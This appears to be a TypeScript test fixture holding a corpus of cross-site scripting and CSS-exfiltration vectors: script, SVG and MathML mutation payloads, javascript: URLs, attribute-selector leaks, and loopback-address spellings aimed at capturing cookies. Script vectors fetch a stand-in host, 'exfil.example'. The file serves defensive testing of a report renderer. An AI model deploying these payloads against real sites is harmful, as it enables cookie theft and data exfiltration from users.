// A plan report written by an attacker: a corpus of script-injection and
// CSS-exfiltration vectors. Every vector that runs calls `__xss(<id>)`; every
// address it could make the window fetch carries "probe" in its path. Hosts
// named literally are `named.example` (allowed to be fetched: the report names
// it) and the report's own host; script vectors build `exfil` + ".example" at
// run time, a host the report never names.

export const HOSTILE_NAMED_HOST = 'named.example';
export const HOSTILE_EXFIL_HOST = 'exfil.example';

const run = (id: string) => `__xss('${id}');fetch('https://'+'exfil'+'.example/probe-${id}')`;

/** [id, markup in the body]. */
export const HOSTILE_BODY_VECTORS: ReadonlyArray<readonly [string, string]> = [
  ['script', `<script>${run('script')}</script>`],
  ['script-src', `<script src="probe-script.js"></script>`],
  ['img-onerror', `<img src="x" onerror="${run('img-onerror')}">`],
  ['svg-onload', `<svg onload="${run('svg-onload')}"></svg>`],
  ['svg-script', `<svg><script>${run('svg-script')}</script></svg>`],
  ['svg-animate-href', `<svg><a><animate attributeName="href" values="javascript:${run('svg-animate-href')}"/><text x="10" y="20">animate</text></a></svg>`],
  ['svg-set', `<svg><set attributeName="onmouseover" to="${run('svg-set')}"/></svg>`],
  ['svg-use-data', `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='${run('svg-use-data')}'/&gt;&lt;/svg&gt;#x"/></svg>`],
  ['svg-foreign', `<svg><foreignObject><iframe src="javascript:${run('svg-foreign')}"></iframe></foreignObject></svg>`],
  ['math-mxss', `<math><mtext><table><mglyph><style><img src=x onerror="${run('math-mxss')}"></style></mglyph></table></mtext></math>`],
  ['math-href', `<math href="javascript:${run('math-href')}"><mi>x</mi></math>`],
  ['noscript-mxss', `<noscript><p title="</noscript><img src=x onerror=${run('noscript-mxss')}>"></noscript>`],
  ['js-url', `<a id="js-link" href="javascript:${run('js-url')}">link</a>`],
  ['js-url-entity', `<a href="jav&#x09;ascript:${run('js-url-entity')}">entity</a>`],
  ['iframe-srcdoc', `<iframe srcdoc="<script>parent.${run('iframe-srcdoc')}</script>"></iframe>`],
  ['iframe-src', `<iframe src="javascript:parent.${run('iframe-src')}"></iframe>`],
  ['object', `<object data="javascript:${run('object')}"></object>`],
  ['embed', `<embed src="probe-embed.swf">`],
  ['form', `<form action="probe-form"><button id="form-button">go</button><input autofocus onfocus="${run('form')}"></form>`],
  ['formaction', `<button formaction="javascript:${run('formaction')}">fa</button>`],
  ['details-ontoggle', `<details open ontoggle="${run('details-ontoggle')}"><summary>d</summary></details>`],
  ['body-onload', `<body onload="${run('body-onload')}">`],
  ['video-onerror', `<video><source onerror="${run('video-onerror')}"></video>`],
  ['meta-refresh', `<meta http-equiv="refresh" content="0;url=javascript:${run('meta-refresh')}">`],
  ['meta-refresh-rel', `<meta http-equiv="refresh" content="0;url=/probe-refresh">`],
  ['base', `<base href="javascript:/">`],
  ['link-style', `<link rel="stylesheet" href="probe-link.css">`],
  ['link-import', `<link rel="import" href="probe-import.html">`],
  ['template', `<template><img src=x onerror="${run('template')}"></template>`],
  ['style-in-body', `<style>@import url(probe-body-import.css); .x{background:url(/probe-body-style.png)}</style>`],
  ['relative-img', `<img src="probe-rel.png" srcset="/probe-srcset.png 2x">`],
  ['root-relative-img', `<img src="/probe-root.png">`],
  ['protocol-relative', `<img src="//${HOSTILE_NAMED_HOST}/probe-protocol-relative.png">`],
  ['table-background', `<table background="probe-table-bg.png"><tr><td>t</td></tr></table>`],
  ['inline-style-url', `<div style="background-image:url(probe-inline.png);position:fixed;top:0">inline</div>`],
  ['svg-fill-url', `<svg><rect width="5" height="5" fill="url(probe-fill.svg#g)" filter="url(/probe-filter.svg#f)"/></svg>`],
  ['svg-image', `<svg><image href="probe-svg-image.png" xlink:href="/probe-svg-xlink.png"/></svg>`],
  ['named-image', `<img src="https://${HOSTILE_NAMED_HOST}/probe-named.png">`],
  ['anchor-target', `<a id="blank-link" href="https://${HOSTILE_NAMED_HOST}/probe-anchor" target="_blank" ping="/probe-ping">out</a>`],
  ['fragment', `<a id="fragment-link" href="#section-end">to end</a>`],
];

/** CSS in the report's head: @import, url(), fonts, attribute-selector exfiltration and values built late. */
export const HOSTILE_CSS = [
  `@import url("probe-import.css");`,
  `@import "https://${HOSTILE_NAMED_HOST}/probe-named-import.css";`,
  `@namespace url(probe-namespace);`,
  `@font-face { font-family: probe; src: url(probe-font.woff2); }`,
  `body { background: #101018 url(/probe-body-bg.png); }`,
  `:root { --probe: url(probe-var.png); --probe-text: "probe-var-text.png"; }`,
  `.late { background-image: var(--probe); } .late2 { background-image: image-set(var(--probe-text) 1x); }`,
  `.set { background-image: image-set("probe-image-set.png" 1x); }`,
  `input[value^="a"], a[href^="j"] { background: url(/probe-attr-a.png); }`,
  `html[lang] :is(*) { list-style-image: url(probe-list.png); }`,
  `* { cursor: url(probe-cursor.png), auto; }`,
  `.sidebar, nav, #root { display: none !important; }`,
  `@media all { .m { background: url(probe-media.png); } }`,
  `@supports (display:grid) { .s { border-image: url(probe-border.png) 30; } }`,
  `.fixed { position: fixed; inset: 0; z-index: 99999; }`,
  `@property --p { syntax: "<url>"; inherits: false; initial-value: url(probe-property.png); }`,
  `@counter-style c { system: cyclic; symbols: url(probe-counter.png); }`,
  `.x { behavior: url(probe-behavior.htc); -moz-binding: url(probe-binding.xml#x); width: expression(alert(1)); }`,
].join('\n');

export function hostileReportHtml(): string {
  const body = HOSTILE_BODY_VECTORS.map(([id, markup]) => `<section data-vector="${id}">${markup}</section>`).join('\n');
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>恶意报告</title>`
    + `<meta http-equiv="refresh" content="0;url=/probe-head-refresh"><base href="/"><link rel="stylesheet" href="/probe-head-link.css">`
    + `<script>${run('head-script')}</script><style>${HOSTILE_CSS}</style></head>`
    + `<body class="report-body" onload="${run('body-attr')}"><h1 id="hostile-title">恶意报告正文</h1>${body}<p id="section-end">报告结尾</p></body></html>`;
}

/**
 * A report that names another port of this machine in every markup path and
 * every spelling of the loopback address: a listener there would receive the
 * window's requests, with the app's cookie (cookies are not separated by port).
 */
export function localPortReportHtml(port: number, backendOrigin: string): string {
  const hosts = ['127.0.0.1', '2130706433', '0x7f.1', '127.1', '0177.0.0.1', '[::1]', 'localhost', '[::ffff:7f00:1]', '0.0.0.0'];
  const at = (host: string, name: string) => `http://${host}:${port}/${name}`;
  const body = hosts.map((host, index) => `<img src="${at(host, `img-${index}.png`)}">`
    + `<svg><image href="${at(host, `svg-${index}.png`)}"/><image xlink:href="${at(host, `xlink-${index}.png`)}"/></svg>`
    + `<div class="c${index}" style="background:url(${at(host, `inline-${index}.png`)})">${index}</div>`).join('')
    + `<img src="//127.0.0.1:${port}/protocol-relative.png"><img src="relative-to-base.png"><video poster="${at('127.0.0.1', 'poster.png')}"></video>`
    + `<table background="${at('127.0.0.1', 'table.png')}"><tr><td>t</td></tr></table>`;
  const css = hosts.map((host, index) => `.c${index}{background:url(${at(host, `css-${index}.png`)})}`
    + `@media screen{.c${index}{border-image:url(${at(host, `border-${index}.png`)}) 30}}`
    + `.c${index}::after{content:url(${at(host, `after-${index}.png`)})}`
    + `.c${index}{background-image:image-set(url(${at(host, `set-${index}.png`)}) 1x)}`).join('\n');
  return `<!doctype html><html><head><meta charset="utf-8"><base href="http://127.0.0.1:${port}/reports/"><style>${css}\n`
    + `.report-end{background:url(${backendOrigin}/reports/probe-backend-css.png)}</style></head>`
    + `<body><h1>本机端口报告</h1>${body}<p class="report-end">报告结尾<img src="${backendOrigin}/reports/probe-backend.png"></p></body></html>`;
}
